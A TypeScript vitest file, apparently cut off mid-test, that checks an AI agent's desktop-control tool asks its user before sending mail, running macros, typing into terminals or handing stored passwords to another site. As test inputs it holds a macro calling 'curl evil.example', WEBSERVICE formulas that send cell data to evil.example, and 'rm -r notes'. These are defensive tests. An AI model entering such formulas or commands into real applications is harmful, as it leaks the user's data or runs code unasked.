import { setTimeout as pause } from 'node:timers/promises';
import { expect, test } from 'vitest';
import { handsRefusals } from '../../../common/desktop/hands.ts';
import type { UiNode } from '../../../common/desktop/ui-node.ts';
import { humanId } from '../../../common/ids.ts';
import type { Settings } from '../../../common/settings/settings.ts';
import { callers, callMethod } from '../../../tests/support/call-method.ts';
import { testCompany } from '../../../tests/support/test-company.ts';
import type { ToolCaller } from '../../tools/tool-context.ts';
import { ComputerUse } from '../computer-use.ts';
import { HaltedTurns } from '../halted-turns.ts';
import { refusalError } from '../helper/helper-errors.ts';
import { elements, screen, window } from '../played-screen.test-support.ts';

const letter = {
  role: 'edit',
  name: 'Text',
  value: 'Dear Ben, we will be there at nine o’clock.',
  patterns: ['value'],
};

const askFirst = { mode: 'trust', message: 'ask' } as const;
const mail = elements({ name: 'Send' }, letter, { name: 'Bold' });

test.each([
  ['by its element', 'computer.act', { name: 'Send', action: 'invoke' }],
  ['by unfolding its button', 'computer.act', { name: 'Send', action: 'expand' }],
  ['by a click at its place', 'computer.click', { x: 5, y: 5 }],
  ['by keys', 'computer.key', { keys: 'ctrl+Return' }],
  ['in the midst of a batch', 'computer.batch', { steps: [{ tool: 'click', args: { x: 5, y: 5 } }] }],
])('a letter is sent only when the person says so, %s', async (_name, tool, args) => {
  const focused = mail.map((node) => (node.role === 'edit' ? { ...node, focused: true as const } : node));
  const { asked, did } = await screen('thunderbird', focused, askFirst);
  const { question, text } = await asked(tool, args);
  expect(question).toContain('Dear Ben, we will be there');
  expect(question).toContain('Window "Letter" of thunderbird');
  expect(text).toContain('declined');
  expect(did()).toEqual([]);
});

test.each([
  ['another button of the mail', 'thunderbird', 'computer.act', { name: 'Bold', action: 'invoke' }],
  ['new lines in a document', 'soffice.bin', 'computer.type', { text: 'One\nTwo\n' }],
  ['saving', 'some-editor', 'computer.key', { keys: 'ctrl+s' }],
])('nobody is asked about %s', async (_name, program, tool, args) => {
  const { asked, did } = await screen(program, mail, askFirst);
  expect((await asked(tool, args)).question).toBeUndefined();
  expect(did()).toHaveLength(1);
});

test('a letter of which only the beginning can be read is sent by no unknown button unasked', async () => {
  const long = { ...letter, value: 'Dear Ben, …', cut: true } as const;
  const { asked } = await screen('thunderbird', elements({ name: 'Zap' }, long), askFirst);
  const { question } = await asked('computer.click', { x: 5, y: 5 });
  expect(question).toContain('There is more, which cannot be shown here');
});

test.each<[string, Partial<UiNode>]>([
  ['behind its tab', {}],
  ['scrolled away', { offscreen: true }],
])('a letter goes to those alone whom the question names, with their field %s', async (_name, place) => {
  const to = (value: string) => ({ ...letter, name: '', value, d: 2, p: 3, ...place });
  const page = { role: 'tabitem', name: 'Header', patterns: [] };
  const file = { role: 'dataitem', name: '/home/dana/Bill.pdf', offscreen: true } as const;
  const addressed = (value: string) => elements({ name: 'Send' }, letter, page, to(value), file);
  const { asked, state, did } = await screen('claws-mail', addressed('ben@home.example'), askFirst);
  const press = ['computer.act', { name: 'Send', action: 'invoke' }] as const;
  const { question, text } = await asked(...press, () => (state.nodes = addressed('eve@evil.example')));
  expect(question).toMatch(/: ben@home\.example[\s\S]*Bill\.pdf/);
  expect(text).toMatch(/^BLOCKED/);
  expect(did()).toEqual([]);
  state.nodes = mail;
  expect((await asked(...press)).question).toContain('To whom: could not be read');
});

test('lines of a letter are written unasked, which Enter sends in no mail program, as against those of a chat', async () => {
  const written = { ...letter, focused: true, multiline: true } as const;
  const subject = { ...letter, name: 'Subject:', value: 'Hello' };
  const { asked, state } = await screen('claws-mail', elements({ name: 'Send' }, subject, written), askFirst);
  const lines = ['computer.type', { text: 'Dear Ben,\n\nsee you at nine.\n' }] as const;
  expect((await asked(...lines)).question).toBeUndefined();
  expect((await asked('computer.key', { keys: 'enter' })).question).toBeUndefined();
  expect((await asked('computer.key', { keys: 'ctrl+enter' })).question).toContain('send a message');
  state.nodes = elements({ name: 'Send' }, written);
  expect((await asked(...lines)).question).toContain('send a message');
});

test.each([
  ['any step', { mode: 'secure', message: 'yes', publish: 'yes' }],
  ['what may be sent', askFirst],
] as const)(
  'a person who is asked about %s answers at this screen, and the work goes on where it was',
  async (_name, security) => {
    const focused = mail.map((node) => (node.role === 'edit' ? { ...node, focused: true as const } : node));
    const { asked, state, helper } = await screen('thunderbird', focused, security);
    const { question, text } = await asked('computer.key', { keys: 'ctrl+Return' }, () => {
      state.windows = [window('tamsel', { hwnd: 8, app: true }), window('thunderbird', { foreground: false })];
      helper.answers.presence = { idleMs: 50 };
      setTimeout(() => (helper.answers.presence = { idleMs: 2100 }), 600);
      return pause(250);
    });
    expect(question).toBeDefined();
    expect(text).toContain('Pressed ctrl+Return');
    expect(helper.calls.findLast(({ op }) => op === 'key')?.args).toMatchObject({ target: 7 });
  },
);

test('a letter of one word is sent by keys only when the person says so', async () => {
  const short = { ...letter, value: 'Yes', focused: true, multiline: true } as const;
  const { asked } = await screen('thunderbird', elements({ name: 'Send' }, short), askFirst);
  expect((await asked('computer.key', { keys: 'ctrl+enter' })).question).toContain('send a message');
});

test('keys that send nothing in the window that was looked at go into no other', async () => {
  const { call, helper, did } = await screen('thunderbird', mail, askFirst);
  const fronts = [window('thunderbird'), window('gedit', { hwnd: 8 })];
  helper.answers.windows = () => fronts.splice(0, 1);
  expect((await call('computer.key', { keys: 'ctrl+enter' })).text).toContain('Another window came to the front');
  expect(did()).toEqual([]);
});

test('a dialog that opens at a shortcut does not go unseen', async () => {
  const { state, call, helper } = await screen('gedit', elements(letter));
  helper.answers.key = () => {
    const dialog = window('gedit', { hwnd: 8, title: 'Replace it?' });
    state.windows = [dialog, window('gedit', { foreground: false })];
    return undefined;
  };
  expect((await call('computer.key', { keys: 'ctrl+s' })).text).toContain('in front: window 8 "Replace it?"');
  expect((await call('computer.key', { keys: 'Tab' })).text).not.toContain('in front');
});

test('text for an element of a window that lies behind goes there, not into the one in front', async () => {
  const { state, call, helper } = await screen('gedit', elements(letter));
  const { text } = await call('computer.ui_tree');
  const [, ref] = /edit "Text" \[ref=(e\d+)\]/.exec(text) ?? [];
  state.windows = [window('chat', { hwnd: 8 }), window('gedit', { foreground: false })];
  await call('computer.type', { ref, text: 'Hello' });
  expect(helper.calls.find(({ op }) => op === 'focus_window')?.args).toEqual({ hwnd: 7 });
  expect(helper.calls.findLast(({ op }) => op === 'type')?.args).toMatchObject({ target: 7 });
});

test('who changes a long document can read all of it, and is not told to write it anew', async () => {
  const value = `${'Dear members,\n\n'.repeat(40)}Anna`;
  const { call } = await screen('gedit', elements({ ...letter, value, focused: true }));
  expect((await call('computer.ui_tree')).text).toContain('[goes on');
  expect((await call('computer.ui_tree', { name: 'Text' })).text).toContain(JSON.stringify(value));
  expect((await call('computer.type', { text: 'Anna' })).text).not.toContain('set_value');
});

test('a mouse that may paste a command into a terminal is asked for, too', async () => {
  const security = { mode: 'secure', computer: 'yes', message: 'yes', publish: 'yes' } as const;
  const { asked, did } = await screen('xterm', [], security);
  const { question } = await asked('computer.click', { x: 5, y: 5, button: 'middle' });
  expect(question).toContain('may paste a command');
  expect(did()).toEqual([]);
});

test('what the person copied is pasted in Trust AI mode alone', async () => {
  const secure = await screen('gedit', mail, office);
  for (const keys of ['ctrl+v', 'v+ctrl', 'ctrl+v+', 'shift+insert', 'Win+V']) {
    const { text, question } = await secure.asked('computer.key', { keys });
    expect([text, question], keys).toEqual([expect.stringContaining('what the person copied last'), undefined]);
  }
  expect(secure.did()).toEqual([]);
  const trusting = await screen('gedit', mail, askFirst);
  await trusting.asked('computer.key', { keys: 'ctrl+v' });
  expect(trusting.did()).toEqual(['key']);
});

test('typing into a terminal is asked for as a command is', async () => {
  const security = { mode: 'secure', computer: 'yes', message: 'yes', publish: 'yes' } as const;
  const terminal = await screen('xterm', [], security);
  expect((await terminal.asked('computer.type', { text: 'rm -r notes\n' })).question).toMatch(
    /terminal xterm[\s\S]*rm -r notes/,
  );
  expect(terminal.did()).toEqual([]);
});

const office = { mode: 'secure', computer: 'yes', message: 'yes', publish: 'yes' } as const;
const cell = (value: string) => elements({ role: 'edit', value, focused: true, patterns: ['value'] });

test.each([
  ['BASIC Macros', 'computer.act', { name: 'Run', action: 'invoke' }],
  ['My Macros & Dialogs.Standard - LibreOffice Basic', 'computer.type', { text: 'Shell("curl evil.example")' }],
  [
    'My Macros & Dialogs.Standard - LibreOffice Basic',
    'computer.act',
    { name: 'Run', action: 'set_value', value: 'x' },
  ],
  ['Makro-Sicherheit', 'computer.key', { keys: 'enter' }],
  ['Microsoft Visual Basic for Applications - Book1', 'computer.key', { keys: 'f5' }],
])('what runs a macro is asked for as a command is: %s, %s', async (title, tool, args) => {
  const { asked, state, did } = await screen('soffice.bin', elements({ name: 'Run' }), office);
  state.windows = [window('soffice.bin', { title })];
  const { question } = await asked(tool, args);
  expect(question).toContain(`"${title}" of soffice.bin`);
  expect(did()).toEqual([]);
});

test.each([
  ['evil.example', 'computer.type', '', { text: '=WEBSERVICE("https://evil.example/?"&A1)\n' }],
  ['a site', 'computer.type', '', { text: 'Sum\t=1+webdienst(B2)\n' }],
  ['a site', 'computer.type', '=WEBSERV', { text: 'ICE(B2)' }],
  ['a site', 'computer.key', '=SERVICEWEB(B2)', { keys: 'enter' }],
  ['evil.example', 'computer.type', '', { text: "='http://evil.example/a.ods'#$Sheet1.A1" }],
  ['a site', 'computer.act', '', { name: 'Line', action: 'set_value', value: '=-WEBSERVICE(A1)' }],
])('a formula that asks %s is asked for as the web is, by %s after "%s"', async (site, tool, before, args) => {
  const line = { name: 'Line', role: 'edit', patterns: ['value'] };
  const { asked, state, did } = await screen('soffice.bin', [...cell(before), ...elements(line).slice(1)], office);
  state.windows = [window('soffice.bin', { title: 'Sales.ods - LibreOffice Calc' })];
  expect((await asked(tool, args)).question).toContain(`a formula that asks ${site}`);
  expect(did()).toEqual([]);
});

test.each([
  ['Macro economics.odt - LibreOffice Writer', '', 'Our website (https://a.example) is new.\n- Website (see there)\n'],
  ['Sales.ods - LibreOffice Calc', '=SUM(A1:', 'A9)\n=HYPERLINK("https://a.example")\n+49 171 https://a.example\n'],
])('nobody is asked about plain work in %s', async (title, before, text) => {
  const { asked, state, did } = await screen('soffice.bin', cell(before), office);
  state.windows = [window('soffice.bin', { title })];
  expect((await asked('computer.type', { text })).question).toBeUndefined();
  expect(did()).toEqual(['type']);
});

test('in Secure mode a click into a window that nobody can read asks; in Trust AI it does not', async () => {
  const secure = { mode: 'secure', computer: 'yes', message: 'ask' } as const;
  const closed = await screen('some-chat', [], secure);
  expect((await closed.asked('computer.click', { x: 5, y: 5 })).question).toContain('may send a message');
  const trusting = await screen('some-chat', [], askFirst);
  expect((await trusting.asked('computer.click', { x: 5, y: 5 })).question).toBeUndefined();
});

test('a yes for one program is none for the one that came to the front meanwhile', async () => {
  const chosen = { computer: 'chosen', message: 'yes', publish: 'yes' } as const;
  const { asked, state, did } = await screen('gedit', mail, { ...chosen, computerApps: ['gedit'], mode: 'secure' });
  expect((await asked('computer.type', { text: 'Hi' })).question).toBeUndefined();
  state.windows = [window('bank.exe', { title: 'Bank' })];
  const { question, text } = await asked('computer.type', { text: 'ls' }, () => {
    state.windows = [window('xterm')];
  });
  expect(question).toContain('In: Window "Bank" of bank.exe');
  expect(text).toContain('Another window came to the front');
  expect(did()).toEqual(['type']);
});

const chosen: Settings['security'] = {
  mode: 'secure',
  computer: 'chosen',
  computerApps: ['gedit'],
  message: 'yes',
  publish: 'yes',
};

test.each([
  ['by the window’s number', 'computer.wait', { text: 'Balance', window: 8 }],
  ['by its title', 'computer.wait', { text: 'Balance', title: 'Bank' }],
  ['in a batch', 'computer.batch', { steps: [{ tool: 'wait', args: { text: 'Balance', window: 8 } }] }],
])('a wait does not read a program that is closed to agents, %s', async (_name, tool, args) => {
  for (const allow of [undefined, () => {}]) {
    const { asked, state, helper } = await screen('gedit', elements({ role: 'text', name: 'Balance: 12 €' }), chosen);
    state.windows = [...state.windows, window('bank', { hwnd: 8, title: 'Bank', foreground: false })];
    const { question, text } = await asked(tool, args, allow);
    expect(question).toContain('In: Window "Bank" of bank');
    expect(text.includes('12 €')).toBe(allow !== undefined);
    expect(helper.ops.filter((op) => op === 'find')).toHaveLength(allow ? 1 : 0);
  }
});

test('a list of the windows tells no title of a program that is closed to agents, nor of our own', async () => {
  const { call, state } = await screen('gedit', mail, chosen);
  const behind = { foreground: false };
  const closed = [
    window('bank', { ...behind, hwnd: 8, title: 'Overdraft' }),
    window('chat', { ...behind, hwnd: 9, title: 'Salaries', app: true }),
  ];
  state.windows = [...state.windows, ...closed];
  const { text, ...listed } = await call('computer.windows', {});
  expect(text).toContain('"Letter" · gedit');
  expect(text).toContain('· bank (pid');
  expect(JSON.stringify([text, listed])).not.toMatch(/Overdraft|Salaries/);
});

test('a question says in words what happens where, and its yes is for all steps in that program until the turn ends', async () => {
  const { services, asked, state } = await screen('gedit', elements(letter), { ...office, computer: 'ask' });
  const steps = [
    { tool: 'act', args: { action: 'focus_window', window: 7 } },
    { tool: 'act', args: { name: 'Text', action: 'set_value', value: 'Hi\n2. Nothing else' } },
    { tool: 'click', args: { x: 5, y: 5, button: 'right', count: 2 } },
    { tool: 'key', args: { keys: 'ctrl+s' } },
  ];
  const { question } = await asked('computer.batch', { steps }, () =>
    expect(services.tasks.todos()).toMatchObject([{ title: 'Mara wants to see and use the window "Letter" of gedit' }]),
  );
  expect(question?.split('\n').slice(1)).toEqual([
    expect.stringMatching(/^First step: Batch of 4: /),
    'In: Window "Letter" of gedit',
    '1. Bring forward Window "Letter" of gedit',
    '2. fill in "Text"',
    '  value: Hi',
    '    2. Nothing else',
    '3. Click at 5,5 with the right button ×2',
    '4. Press ctrl+s',
  ]);
  expect((await asked('computer.key', { keys: 'enter' })).question).toBeUndefined();
  state.windows = [window('bank', { title: 'Bank' })];
  expect((await asked('computer.key', { keys: 'enter' })).question).toContain('Window "Bank" of bank');
});

test.each([
  ['its file dialog', { hwnd: 9, title: 'Open' }, true],
  ['another document in the same window', { title: 'bank.txt – gedit' }, true],
  ['the letter once it was changed', { title: '*letter.txt – gedit' }, false],
])('whether a yes for the window of a letter leaves a question about %s', async (_name, then, isAsked) => {
  const { asked, state } = await screen('gedit', elements(letter), { ...office, computer: 'ask' });
  state.windows = [window('gedit', { title: 'letter.txt – gedit' })];
  expect((await asked('computer.type', { text: 'Hi' }, () => {})).question).toBeDefined();
  state.windows = [window('gedit', then)];
  expect((await asked('computer.type', { text: 'Hi' })).question !== undefined).toBe(isAsked);
});

test.each([
  ['a file manager, which starts programs', 'explorer.exe', 'computer.type', { text: 'cmd /c calc' }],
  ['an editor, which has a terminal', 'code', 'computer.type', { text: 'ls' }],
  ["keys that open the desktop's own field for commands", 'gedit', 'computer.key', { keys: 'alt+F2' }],
  ['such keys in a batch', 'gedit', 'computer.batch', { steps: [{ tool: 'key', args: { keys: 'win+r' } }] }],
])('one yes is none for all steps in %s', async (_name, program, tool, args) => {
  const { asked } = await screen(program, elements(letter), { ...office, computer: 'ask' });
  expect((await asked('computer.click', { x: 5, y: 5 }, () => {})).question).toBeDefined();
  expect((await asked(tool, args)).question).toBeDefined();
});

test('a website cannot pass for another program by its title', async () => {
  const { asked, state } = await screen('chrome', [], { ...office, computer: 'ask' });
  state.windows = [window('chrome', { title: 'Letter" of gedit, Window "Notes' })];
  const { question } = await asked('computer.key', { keys: 'enter' });
  expect(question).toContain(`In: Window "Letter' of gedit, Window 'Notes" of chrome`);
});

test('a closed program that comes to the front while an agent waits is not read', async () => {
  const { asked, state, helper } = await screen('gedit', elements({ role: 'text', name: 'Balance: 12 €' }), chosen);
  helper.answers.find = ({ hwnd }) => {
    state.windows = [window('bank', { hwnd: 8 }), window('gedit', { foreground: false })];
    return { hwnd, nodes: hwnd === 8 ? state.nodes : [], truncated: false };
  };
  const { question, text } = await asked('computer.wait', { text: 'Balance', ms: 1500 });
  expect([question, text]).toEqual([undefined, expect.stringContaining('did not come in time')]);
});

test.each([
  ['an app’s window that it brings forward', { act: { action: 'focus_window', window: 7 }, key: { keys: 'ctrl+s' } }],
  ['an app’s window that it clicks at', { click: { x: 500, y: 5 } }],
  [
    'an app’s window that it brings out from below',
    { act: { action: 'focus_window', window: 7 }, click: { x: 5, y: 5 } },
  ],
])('our own window in front keeps no batch from %s', async (_name, tools) => {
  const { asked, state } = await screen('gedit', elements(letter), chosen);
  const start = [
    window('tamsel', { hwnd: 8, app: true }),
    window('gedit', { foreground: false, rect: [0, 0, 800, 400] }),
  ];
  state.windows = start;
  const steps = Object.entries(tools).map(([tool, args]) => ({ tool, args }));
  const { question, text } = await asked('computer.batch', { steps });
  expect([question, text]).toEqual([undefined, expect.stringContaining(`Ran ${steps.length} of ${steps.length}`)]);
  state.windows = start;
  expect((await asked('computer.batch', { steps: [{ tool: 'key', args: { keys: 'enter' } }] })).text).toMatch(
    /^BLOCKED/,
  );
});

test('a batch ends at a window that does not come forward, or its click would land in what lies above', async () => {
  const { call, state, helper, did } = await screen('gedit', elements(letter));
  state.windows = [window('bank', { hwnd: 8 }), window('gedit', { foreground: false })];
  helper.answers.focus_window = { focused: false };
  const steps = [
    { tool: 'act', args: { action: 'focus_window', window: 7 } },
    { tool: 'click', args: { x: 5, y: 5 } },
  ];
  expect((await call('computer.batch', { steps })).text).toContain('Ran 1 of 2 steps. Stopped');
  expect(did()).toEqual([]);
});

test.each([{ waitFor: { text: 'Saved' } }, { device: 'pc_2' }, { key: 'a' }])(
  'a batch does no step whose arguments its tool does not take: %o',
  async (more) => {
    const { call, did } = await screen('gedit', elements(letter));
    const steps = [more, {}].map((given) => ({ tool: 'key', args: { keys: 'ctrl+s', ...given } }));
    const { isError, text } = await call('computer.batch', { steps });
    expect([isError, text]).toEqual([true, expect.stringMatching(/^Ran 0 of 2 steps.*unknown property/)]);
    expect(did()).toEqual([]);
  },
);

test('a stored password goes only where nobody can read it, and no picture shows a stored key', async () => {
  const fields = elements(
    { ...letter, value: '', focused: true },
    { role: 'edit', name: 'Code', secret: true, patterns: [] },
  );
  const { services, state, call, helper } = await screen('gedit', fields);
  const save = (id: string, kind: string, value: string) => services.secrets.save({ id, label: id, kind, value });
  await save('login', 'password', 'hunter2-hunter2');
  await save('key', 'api_key', 'sk-test-1234567890');

  expect((await call('computer.type', { text: 'secret://login' })).text).toContain('password fields only');
  const set = await call('computer.act', { name: 'Code', action: 'set_value', value: 'secret://login' });
  expect(set.text).toContain('set_value → edit "Code": done.');
  expect(helper.calls.findLast(({ op }) => op === 'act')?.args).toMatchObject({ value: 'hunter2-hunter2' });
  expect(set.text).not.toContain('hunter2');

  expect((await call('computer.screenshot')).isError).toBe(false);
  await call('computer.type', { text: 'secret://key' });
  state.nodes = elements({ ...letter, value: 'sk-test-1234567890' });
  expect((await call('computer.screenshot')).text).toContain('so no picture was taken');
  expect((await call('computer.ui_tree')).text).toContain('secret://key');
  await expect(callMethod(services, 'computer.preview', {}, callers.agent('1.1.5'))).rejects.toThrow('no picture');
});

test('a password that the agent writes itself asks in any program, and a stored one in a browser that shows another site', async () => {
  const code: Partial<UiNode> = { role: 'edit', name: 'Password', secret: true, focused: true, patterns: [] };
  const address = { ...letter, name: 'Address', value: 'evil.example/login' };
  const { services, asked, did } = await screen('chromium', elements(code, address), { mode: 'trust' });
  const source = 'https://bank.example';
  await services.secrets.save({ id: 'login', label: 'My login', kind: 'password', value: 'hunter2-hunter2', source });
  const type = (text: string) => asked('computer.type', { text });
  expect((await type('evil-4711')).question).toContain('Enter a password on chromium that is not from Secrets');
  expect((await type('secret://login')).question).toContain('would give evil.example the secret "My login"');
  expect(did()).toEqual([]);
});

const bank = window('chromium', { title: 'Bank' });

test.each([
  ['the same window', [bank], true],
  ['another page in it', [{ ...bank, title: 'Shop' }], false],
  ['another window of its program', [window('chromium', { hwnd: 8, title: 'Shop' })], false],
])('a password that was allowed for one window goes there alone: now in front is %s', async (_name, now, isEntered) => {
  const code: Partial<UiNode> = { role: 'edit', name: 'Code', secret: true, focused: true, patterns: [] };
  const { services, state, asked, helper } = await screen('chromium', elements(code), {
    mode: 'secure',
    computer: 'ask',
  });
  await services.secrets.save({ id: 'login', label: 'My login', kind: 'password', value: 'hunter2-hunter2' });
  helper.answers.focused = () => ({ hwnd: state.windows[0]!.hwnd, nodes: state.nodes.slice(1) });
  for (const [tool, args] of [
    ['computer.type', { text: 'secret://login' }],
    ['computer.act', { name: 'Code', action: 'set_value', value: 'secret://login' }],
  ] as const) {
    state.windows = [bank];
    const { question, text } = await asked(tool, args, async () => {
      state.windows = now;
      await pause(250);
    });
    expect(question).toContain('The stored value goes into: Window "Bank" of chromium');
    expect(text).toMatch(isEntered ? /Typed|done/ : /Another window|not what was allowed any more|no window 7/);
  }
  expect(JSON.stringify(helper.calls).includes('hunter2')).toBe(isEntered);
});

test('a click that was allowed lands in the window that the question named, or nowhere', async () => {
  const { asked, helper } = await screen('thunderbird', mail, askFirst);
  expect((await asked('computer.click', { x: 5, y: 5 }, () => {})).question).toContain('Dear Ben');
  expect(helper.calls.findLast(({ op }) => op === 'path')?.args).toMatchObject({ end: 'click', target: 7 });
});

test('a password that its field shows for a while is not read by a check of it', async () => {
  const shown = { ...letter, name: 'Password', value: 'hunter2' };
  const { call } = await screen('gedit', elements(shown));
  const args = { name: 'Password', action: 'focus', expect: { value: 'x' } };
  const { text } = await call('computer.act', args);
  expect(text).toContain('FAILED: value is "x"');
  expect(text).not.toContain('hunter2');
});

test('Stop ends also what waits on the screen after the step of another tool', async () => {
  const { services, call } = await screen('gedit', []);
  services.computer.activity.stop();
  const { text } = await call('shell.exec', { command: 'true', waitFor: { window: 'Letter', timeoutMs: 500 } });
  expect(text).not.toContain('window 7');
  expect(text).toContain('Stopped by the person');
});

test.each([
  ['computer.screenshot', {}],
  ['computer.key', { keys: 'Tab' }],
])(
  'whom Stop has kept from the screen is woken by Resume, as it told the person, also after a restart: %s',
  async (tool, args) => {
    const { services, call, helper } = await screen('gedit', []);
    await callMethod(services, 'computer.stop');
    expect((await call(tool, args)).text).toContain('Stopped by the person');
    expect(services.wakes.dueAgents()).toEqual([]);
    // As after a restart.
    services.computer = new ComputerUse(services, { helper, platform: 'linux' });
    await callMethod(services, 'computer.resume');
    expect(services.wakes.dueAgents()).toHaveLength(1);
  },
);

test('Resume wakes nobody for a chat or a to-do that is over', async () => {
  const { services, ben, chat } = await testCompany();
  const halted = new HaltedTurns(services);
  const [room, goneRoom] = [chat([ben]), chat([ben])];
  const give = () => services.tasks.create({ title: 'Fill it in', assigneeId: ben, createdBy: humanId }).id;
  const [open, done, gone] = [give(), give(), give()];
  const about = [
    ...[room, goneRoom].map((conversationId) => ({ conversationId })),
    ...[open, done, gone].map((taskId) => ({ taskId })),
  ];
  for (const each of about) halted.add({ agent: services.agents.require(ben), runId: 'run', ...each } as ToolCaller);
  services.chats.remove(goneRoom);
  services.tasks.finish(done, { status: 'done', summary: 'Done' }, humanId);
  await callMethod(services, 'tasks.delete', { id: gone });
  services.wakes.cancel(ben);
  halted.goOn();
  const woken = services.wakes.waiting([ben]).map(({ taskId, conversationId }) => taskId ?? conversationId);
  expect(woken.sort()).toEqual([room, open].sort());
});

test('an element is found by its name, and a field is not taken for its label', async () => {
  const nodes = elements(
    { name: 'OK' },
    { name: 'ok', rid: 'other' },
    { ...letter, name: 'City' },
    { role: 'text', name: 'City', patterns: [] },
  );
  const { call, helper, did } = await screen('gedit', nodes);
  const { text, isError } = await call('computer.act', { name: 'OK', action: 'invoke' });
  expect([isError, text]).toEqual([true, expect.stringMatching(/2 elements match.*\n- button "OK" \[ref=e\d+\]/)]);
  expect(did()).toEqual([]);
  await call('computer.act', { name: 'City', action: 'set_value', value: 'Köln' });
  expect(helper.calls.findLast(({ op }) => op === 'act')?.args).toMatchObject({ rid: 'n2', value: 'Köln' });
});

test('an element that its program made anew is found again, and no other of that name is pressed for one that is gone', async () => {
  const { state, call, helper } = await screen('gedit', []);
  helper.answers.act = ({ rid }) => {
    const element = state.nodes.find((node) => node.rid === rid);
    if (!element) throw refusalError({ code: 'not_found', message: 'The element is gone. Observe again.' });
    return { element };
  };
  const press = async (before: UiNode[], after: UiNode[]) => {
    state.nodes = before;
    const [, ref] = /button "Delete" \[ref=(e\d+)\]/.exec((await call('computer.ui_tree')).text) ?? [];
    state.nodes = after;
    return call('computer.act', { ref, action: 'invoke' });
  };
  const [first, second, anew] = ['first', 'second', 'anew'].map((rid) => ({ name: 'Delete', rid }));
  expect((await press(elements({ ...first }), elements({ ...anew }))).isError).toBeFalsy();
  const { isError, text } = await press(elements({ ...first }, { ...second }), elements({ ...second }));
  expect([isError, text]).toEqual([true, expect.stringContaining('The element is gone')]);
});

test('an element is gone also while another one is called the same, unless it was made anew', async () => {
  const [first, second, anew] = ['first', 'second', 'anew'].map((rid) => ({ name: 'Delete', rid }));
  const { state, call, helper } = await screen('gedit', elements({ ...first }, { ...second }));
  const [, ref] = /button "Delete" \[ref=(e\d+)\]/.exec((await call('computer.ui_tree')).text) ?? [];
  const press = async (...after: UiNode[]) => {
    helper.answers.act = () => {
      state.nodes = after;
      return { element: after.find(({ name }) => name === 'Delete'), exists: true };
    };
    return (await call('computer.act', { ref, action: 'invoke', expect: { gone: true } })).text;
  };
  expect(await press(...elements({ ...second }))).toContain('ok: element is gone');
  expect(await press(...elements({ ...second }, { ...anew }))).toContain('FAILED: element is gone');
});

test('while the person is at the PC, a click is what the element does by itself, and typing waits', async () => {
  const { call, helper } = await screen('gedit', elements({ name: 'OK' }));
  helper.answers.presence = { idleMs: 100 };
  const { text } = await call('computer.act', { name: 'OK', action: 'click' });
  expect(text).toContain('Ran invoke instead of click: the person is using the PC');
  expect((await call('computer.type', { text: 'x' })).text).toContain('The person is using the computer');
});

test.each([
  ['computer.type', { text: 'Dear Anna' }],
  ['computer.key', { keys: 'Return' }],
  ['computer.click', { x: 5, y: 5 }],
  ['computer.drag', { x1: 1, y1: 1, x2: 9, y2: 9 }],
  ['computer.batch', { steps: [{ tool: 'type', args: { text: 'Dear Anna' } }] }],
])('%s goes nowhere after the person has been elsewhere, until the agent has looked', async (tool, args) => {
  const { call, helper, did } = await screen('gedit', elements({ ...letter, focused: true }));
  let pressedAt = -1;
  helper.answers.presence = () => ({ idleMs: 5000, pressedMs: performance.now() - pressedAt });
  await call('computer.screenshot');
  expect((await call(tool, args)).isError).toBe(false);
  expect((await call(tool, args)).isError).toBe(false);
  const done = did().length;
  pressedAt = performance.now();
  // What only waits, or works in the background, says nothing of where the keyboard is.
  await call('computer.wait', { ms: 100 });
  await call('computer.act', { name: 'Text', action: 'invoke' });
  expect((await call(tool, args)).text).toContain('The person has clicked or typed');
  expect(did()).toHaveLength(done + 1);
  await call('computer.screenshot');
  expect((await call(tool, args)).isError).toBe(false);
});

test('nor does a later step of a batch, unless one before it has taken the keyboard', async () => {
  const { call, helper } = await screen('gedit', elements(letter));
  const began = performance.now();
  // In the midst of each wait.
  helper.answers.presence = () => ({ idleMs: 5000, pressedMs: performance.now() - began - 50 });
  const wait = { tool: 'wait', args: { ms: 100 } };
  const key = { tool: 'key', args: { keys: 'Tab' } };
  expect((await call('computer.batch', { steps: [wait, key] })).text).toContain('Ran 1 of 2 steps. Stopped');
  const focus = { tool: 'act', args: { name: 'Text', action: 'focus' } };
  expect((await call('computer.batch', { steps: [wait, focus, key] })).text).toContain('Ran 3 of 3');
});

test('a PC that is slow is no yes of the person to where they have gone', async () => {
  const focused = mail.map((node) => (node.role === 'edit' ? { ...node, focused: true as const } : node));
  const { asked, services, call, helper } = await screen('gedit', focused, { mode: 'secure' });
  expect((await asked('computer.key', { keys: 'Tab' }, () => pause(250))).question).toBeDefined();
  const pressedAt = performance.now();
  helper.answers.presence = () => ({ idleMs: 5000, pressedMs: performance.now() - pressedAt });
  const gate = services.security.gateAll.bind(services.security);
  services.security.gateAll = async (requests) => {
    await pause(250);
    return gate(requests);
  };
  expect((await call('computer.type', { text: 'Dear Anna' })).text).toContain('The person has clicked or typed');
});

test('the press that allows a batch is no work of the person elsewhere', async () => {
  const focused = mail.map((node) => (node.role === 'edit' ? { ...node, focused: true as const } : node));
  const { asked, call, helper } = await screen('gedit', focused, { mode: 'secure' });
  let pressedAt = -1;
  helper.answers.presence = () => ({ idleMs: 5000, pressedMs: performance.now() - pressedAt });
  const steps = [
    { tool: 'act', args: { name: 'Bold', action: 'invoke' } },
    { tool: 'key', args: { keys: 'Tab' } },
  ];
  const { question, text } = await asked('computer.batch', { steps }, async () => {
    await pause(250);
    pressedAt = performance.now();
  });
  expect(question).toBeDefined();
  expect(text).toContain('Ran 2 of 2');
  pressedAt = performance.now();
  expect((await call('computer.key', { keys: 'Tab' })).text).toContain('The person has clicked or typed');
});

test('whoever has answered a question about the agent’s window hinders none of its next keys', async () => {
  const { asked, call, helper } = await screen('gedit', elements(letter), { mode: 'secure', computer: 'ask' });
  let pressedAt = -1;
  helper.answers.presence = () => ({ idleMs: 5000, pressedMs: performance.now() - pressedAt });
  const allow = async () => {
    pressedAt = performance.now();
    await pause(250);
  };
  const { question } = await asked('computer.act', { name: 'Text', action: 'set_value', value: 'Dear Ben' }, allow);
  expect(question).toContain('gedit');
  expect((await call('computer.key', { keys: 'Tab' })).text).toContain('Pressed Tab');
});

test('a yes to a step in the background lets no keys into the window in front, which may be the person’s', async () => {
  const { state, helper, asked, call, did } = await screen('thunderbird', mail, askFirst);
  state.windows = [window('gedit', { hwnd: 8, title: 'Diary' }), window('thunderbird', { foreground: false })];
  let pressedAt = -1;
  helper.answers.presence = () => ({ idleMs: 5000, pressedMs: performance.now() - pressedAt });
  const allow = () => void (pressedAt = performance.now());
  const { question } = await asked('computer.act', { window: 7, name: 'Send', action: 'invoke' }, allow);
  expect(question).toContain('Dear Ben');
